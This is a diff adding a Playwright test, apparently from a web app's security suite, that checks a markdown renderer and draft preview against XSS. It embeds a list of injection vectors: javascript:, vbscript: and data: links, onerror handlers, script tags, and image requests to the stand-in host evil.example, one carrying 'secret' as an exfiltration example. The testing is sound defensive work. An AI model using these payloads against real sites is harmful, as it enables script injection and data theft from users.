@@ -270,3 +270,66 @@ for (const place of PLACES) {
     expect(errors).toEqual([]);
   });
 }
+
+/** Markdown's own ways to a script, an outside request or another host, with {P} as the payload. */
+const MARKDOWN_TEMPLATES: string[] = [
+  '[a](JaVaScRiPt:{P})',
+  '[a](javascript&#58;{P})',
+  '[a](javascript&colon;{P})',
+  '<javascript:{P}>',
+  '[ref link][r]\n\n[r]: javascript:{P}',
+  '[ref image]\n\n![ref image]\n\n[ref image]: javascript:{P}',
+  '[x](//evil.example)',
+  '[x](/\\evil.example)',
+  '[x](</\t/evil.example>)',
+  '![t](https://evil.example/?q=secret)',
+  '![](https://evil.example/pixel.gif)',
+  '![t](javascript:{P})',
+  '[![inner](https://evil.example/i.png)](https://evil.example/)',
+  '[d](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)',
+  '[v](vbscript:msgbox(1))',
+  '[m](mailto:a@evil.example) [t](tel:+30210)',
+  '[h](#/admin)',
+  '<a href="javascript:{P}">raw</a>',
+  '<img src="https://evil.example/raw.png" onerror="{P}">',
+  '| a | b |\n|---|---|\n| <img src=x onerror={P}> | [c](javascript:{P}) |',
+  '- [ ] <script>{P}</script>',
+  '```html\n<script>{P}</script>\n```',
+];
+const MARKDOWN_VECTORS = [...VECTORS, ...MARKDOWN_TEMPLATES.map((t, i) => t.replaceAll('{P}', PAYLOADS[i % PAYLOADS.length]))];
+
+for (const place of ['markdown', 'draft-preview'] as const) {
+  test(`none of ${MARKDOWN_VECTORS.length} vectors runs, fetches or leaves the site from the place "${place}"`, async ({ page, baseURL }) => {
+    test.setTimeout(120_000);
+    const hits: string[] = [];
+    await hookScriptSinks(page, hits);
+    await page.addInitScript((vectors) => {
+      (window as unknown as { __xssVectors: string[] }).__xssVectors = vectors;
+    }, MARKDOWN_VECTORS);
+    const outside: string[] = [];
+    const origin = new URL(baseURL!).origin;
+    page.on('request', (r) => {
+      if (!r.url().startsWith(origin) && !r.url().startsWith('data:')) outside.push(r.url());
+    });
+    const errors: string[] = [];
+    page.on('pageerror', (e) => errors.push(e.message));
+    await page.goto(`/harness.html?widget=xss&place=${place}`);
+    await expect(page.locator('[data-testid="xss-place"] > section')).toHaveCount(MARKDOWN_VECTORS.length);
+    // The renderer has loaded once the first vector is drawn by it, not as the plain-text stand-in.
+    await expect(page.locator('[data-markdown="pending"]')).toHaveCount(0);
+    await exercise(page);
+    expect(hits).toEqual([]);
+    expect(await dangerousMarkup(page)).toEqual([]);
+    const found = await page.evaluate(() => {
+      const root = document.querySelector('[data-testid="xss-place"]')!;
+      const tags = Array.from(root.querySelectorAll('img, script, iframe, object, embed, image')).map((el) => el.tagName);
+      const handlers = Array.from(root.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes).filter((a) => a.name.startsWith('on')).map((a) => a.name));
+      const hrefs = Array.from(root.querySelectorAll('[href]')).map((el) => el.getAttribute('href')!);
+      const badHrefs = hrefs.filter((h) => !/^https?:\/\//i.test(h) && !(h.startsWith('/') && new URL(h, location.origin).origin === location.origin));
+      return { tags, handlers, badHrefs, purified: window.__xssPurifyRemoved!() };
+    });
+    expect(found).toEqual({ tags: [], handlers: [], badHrefs: [], purified: [] });
+    expect(outside).toEqual([]);
+    expect(errors).toEqual([]);
+  });
+}
